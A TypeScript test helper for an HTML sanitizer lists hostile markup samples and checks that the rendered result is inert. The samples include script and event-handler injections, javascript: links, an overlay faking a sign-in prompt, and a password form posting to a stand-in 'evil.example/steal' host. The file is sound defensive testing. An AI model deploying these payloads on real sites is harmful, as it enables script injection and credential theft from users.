// Markup a hostile server or peer could send, and the check that what reached the screen can do
// none of it: run script, restyle or hide the app, draw a form, frame a page, move the base, or
// open a link inside the app.
import { expect } from 'vitest'

export const HOSTILE_MARKUP: [name: string, markup: string, kept: string][] = [
  ['a style sheet and a fixed box that hide the app behind a fake sign-in',
    'Shift change<style>body{visibility:hidden!important}</style><div style="position:fixed;inset:0;z-index:99999;background:#fff">Session expired. <a href="https://evil.example/login">Sign in again</a></div>',
    'Shift change'],
  ['a password form', 'Confirm<form action="https://evil.example/steal"><input type="password" name="pw"><button>OK</button><textarea></textarea><select><option>1</option></select></form>', 'Confirm'],
  ['script and event handlers', 'Hi<script>parent.x=1</script><img src="x.png" onerror="alert(1)"><b onclick="alert(2)">bold</b><svg onload="alert(3)"><circle r="9"/></svg>', 'Hi'],
  ['a frame, a base and a refresh', 'Note<iframe src="/files/uploads/x.html"></iframe><base href="https://evil.example/"><meta http-equiv="refresh" content="0;url=https://evil.example"><link rel="stylesheet" href="https://evil.example/x.css">', 'Note'],
  ['script links and links inside the app', 'Go <a href="javascript:alert(1)">here</a> <a href="/pages/login/login">there</a> <a href="https://docs.example/a" target="_self">docs</a>', 'Go'],
  ["the app's own classes and ids", '<div class="qx-modal qx-modal__shade" id="app" name="UserInfo" tabindex="1" data-x="1">cover</div>', 'cover'],
  ['MathML and a dialog', 'Eq<math><mi xlink:href="javascript:alert(1)">x</mi></math><dialog open>modal</dialog>', 'Eq'],
]

const FORBIDDEN = 'script, style, link, meta, base, form, input, button, textarea, select, option, iframe, frame, object, embed, svg, math, dialog, template'

/** Everything under `root` is inert: no forbidden element, no style, class, id or handler, and
 * every remaining link opens a web address outside the app without a way back. */
export function expectInert(root: Element, kept: string): void {
  expect(root.textContent).toContain(kept)
  expect([...root.querySelectorAll(FORBIDDEN)].map((e) => e.nodeName)).toEqual([])
  for (const el of root.querySelectorAll('*')) {
    const names = [...el.attributes].map((a) => a.name)
    expect(names.filter((n) => n.startsWith('on') || ['style', 'class', 'id', 'name', 'tabindex'].includes(n) || n.startsWith('data-')), el.outerHTML).toEqual([])
  }
  for (const a of root.querySelectorAll('a')) {
    const href = a.getAttribute('href')
    if (href === null) continue
    expect(href).toMatch(/^https?:\/\//)
    expect(a.getAttribute('target')).toBe('_blank')
    expect(a.getAttribute('rel')).toBe('noopener noreferrer')
  }
}
